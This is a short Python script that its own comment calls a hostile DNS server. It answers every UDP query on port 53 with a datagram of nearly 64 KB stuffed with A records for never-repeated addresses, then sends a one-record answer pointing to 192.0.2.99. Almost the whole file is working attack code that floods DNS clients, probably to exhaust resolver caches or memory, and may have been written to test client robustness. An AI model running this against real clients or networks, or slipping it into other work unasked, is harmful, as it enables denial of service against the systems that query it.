# A hostile DNS server: every query gets an answer of as many A records as a 64 KB datagram
# holds, all of addresses never sent before, and then a short answer of one record that the
# querying client waits for. Prints how many queries it answered.
import socket
import struct
import sys

records = int(sys.argv[1])
s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
s.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 1 << 20)
s.bind(("0.0.0.0", 53))
print("flood ready", flush=True)
next_address = 1 << 24  # 1.0.0.0 on, one new address per record
answered = 0
while True:
    query, sender = s.recvfrom(2048)
    end = 12
    while query[end]:
        end += query[end] + 1
    question = query[12:end + 5]

    def answer(count, first):
        header = query[:2] + struct.pack(">HHHHH", 0x8180, 1, count, 0, 0)
        body = b"".join(b"\xc0\x0c" + struct.pack(">HHIHI", 1, 1, 300, 4, first + i)
                        for i in range(count))
        return header + question + body

    s.sendto(answer(records, next_address), sender)
    next_address += records
    s.sendto(answer(1, 0xC0000263), sender)  # 192.0.2.99
    answered += 1
    print("answered", answered, flush=True)
